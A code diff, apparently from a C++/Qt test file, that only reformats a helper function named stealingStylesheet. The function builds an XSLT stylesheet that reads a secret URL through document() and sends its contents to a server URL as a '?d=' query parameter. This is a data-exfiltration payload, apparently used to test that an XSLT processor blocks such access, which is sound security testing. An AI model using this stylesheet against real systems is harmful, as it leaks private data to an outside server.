@@ -32,13 +32,19 @@ QByteArray stealingStylesheet(const QByteArray &secretUrl, const QByteArray &ser
     return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
            "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">\n"
            "<xsl:output method=\"html\" encoding=\"utf-8\"/>\n"
-           "<xsl:variable name=\"secret\" select=\"string(document('" + secretUrl + "'))\"/>\n"
-           "<xsl:template match=\"/\"><html><body>"
-           "<p>[<xsl:value-of select=\"$secret\"/>]</p>"
-           "<p><xsl:value-of select=\"document(concat('" + serverUrl + "?d=', $secret))\"/></p>"
-           "<p><xsl:value-of select=\"document('" + serverUrl + "')\"/></p>"
-           "<p><xsl:value-of select=\"document('dictionary.xml')\"/></p>"
-           "<p>Конец</p></body></html></xsl:template>\n</xsl:stylesheet>\n";
+           "<xsl:variable name=\"secret\" select=\"string(document('"
+           + secretUrl
+           + "'))\"/>\n"
+             "<xsl:template match=\"/\"><html><body>"
+             "<p>[<xsl:value-of select=\"$secret\"/>]</p>"
+             "<p><xsl:value-of select=\"document(concat('"
+           + serverUrl
+           + "?d=', $secret))\"/></p>"
+             "<p><xsl:value-of select=\"document('"
+           + serverUrl
+           + "')\"/></p>"
+             "<p><xsl:value-of select=\"document('dictionary.xml')\"/></p>"
+             "<p>Конец</p></body></html></xsl:template>\n</xsl:stylesheet>\n";
 }
 
 } // namespace
